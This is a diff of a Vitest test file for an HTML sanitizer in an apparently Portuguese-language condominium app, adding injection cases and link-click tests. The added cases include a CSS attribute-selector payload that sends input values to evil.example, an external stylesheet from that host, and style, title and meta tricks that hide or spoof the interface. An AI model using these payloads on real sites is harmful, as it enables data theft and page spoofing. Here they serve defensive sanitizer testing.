@@ -1,6 +1,6 @@
 // @vitest-environment jsdom
 import { describe, expect, it } from 'vitest';
-import { dropEventHandlers, richText } from './richtext';
+import { dropEventHandlers, linkOutside, richText } from './richtext';
 
 const XSS = [
   '<script>alert(1)</script>',
@@ -58,10 +58,23 @@ const XSS = [
   '<div popover id="p">Sessão expirada</div>',
   '<p title="x"onclick=alert(1)>colado</p>',
   '<p/onclick=alert(1)>barra</p>',
+  // style sheets, and what loads or stands for one, restyle the whole app from anywhere in the markup
+  '<p>Aviso.</p><style>ion-button{visibility:hidden!important}.rich-text{contain:none!important}</style>',
+  '<p>Aviso.</p><STYLE>html::after{content:"";position:fixed;inset:0}</STYLE>',
+  '<p>x</p><style>[value^=a]{background:url(https://evil.example/a)}</style>',
+  '<svg><style>*{display:none}</style></svg><p>depois</p>',
+  '<math><style>*{display:none}</style></math><p>depois</p>',
+  '<p>x</p><link rel="stylesheet" href="https://evil.example/a.css">',
+  '<p>x</p><meta name="theme-color" content="#c00">',
+  '<p>x</p><title>Sessão expirada</title>',
+  '<p>x</p><slot name="x">y</slot><template shadowrootmode="open"><style>*{}</style></template>',
 ];
 
 const EXECUTABLE_TAGS = new Set([
   'script',
+  'style',
+  'title',
+  'slot',
   'iframe',
   'object',
   'embed',
@@ -134,6 +147,11 @@ describe('richText', () => {
     ['Texto <strong>simples</strong> &amp; sinal', 'Texto <strong>simples</strong> &amp; sinal'],
     ['<p onclick="alert(1)">Assembleia</p>', '<p>Assembleia</p>'],
     ['<script>alert(1)</script><p>Reunião às 19h</p>', '<p>Reunião às 19h</p>'],
+    ['<p>Aviso.</p><style>p{color:red}</style><p>Depois</p>', '<p>Aviso.</p><p>Depois</p>'],
+    [
+      '<p style="color: #c00; font-weight: bold">Urgente</p>',
+      '<p style="color: #c00; font-weight: bold">Urgente</p>',
+    ],
   ])('keeps the formatting of %s', (markup, shown) => {
     expect(richText(markup)).toBe(shown);
   });
@@ -145,6 +163,37 @@ describe('richText', () => {
     expect(a.getAttribute('href')).toBe('https://condominio.example/ata.pdf');
     expect(a.getAttribute('target')).toBe('_blank');
     expect(a.getAttribute('rel')).toContain('noopener');
+  });
+
+  it('takes a tap on one of its links, wherever in the link, shadow root or not', () => {
+    const host = document.createElement('div');
+    const root = host.attachShadow({ mode: 'open' });
+    root.innerHTML = richText('<p>Veja a <a href="/docs/ata.pdf"><b>ata</b></a> e <span>isto</span>.</p>');
+    document.body.append(host);
+    const opened: string[] = [];
+    root.addEventListener('click', (e) => linkOutside(e, (url) => opened.push(url)));
+    const tap = (el: Element) => {
+      const e = new MouseEvent('click', { bubbles: true, cancelable: true, composed: true });
+      el.dispatchEvent(e);
+      return e.defaultPrevented;
+    };
+    expect(tap(root.querySelector('b')!)).toBe(true);
+    expect(opened).toEqual([new URL('/docs/ata.pdf', document.baseURI).href]);
+    expect(tap(root.querySelector('span')!)).toBe(false);
+    expect(opened).toHaveLength(1);
+    host.remove();
+  });
+
+  it('leaves alone a link around the element that listens', () => {
+    const a = document.createElement('a');
+    a.href = 'https://condominio.example/';
+    a.innerHTML = '<div><i>x</i></div>';
+    const opened: string[] = [];
+    a.firstElementChild!.addEventListener('click', (e) => linkOutside(e, (url) => opened.push(url)));
+    const e = new MouseEvent('click', { bubbles: true, cancelable: true });
+    a.querySelector('i')!.dispatchEvent(e);
+    expect(opened).toEqual([]);
+    expect(e.defaultPrevented).toBe(false);
   });
 
   it.each([
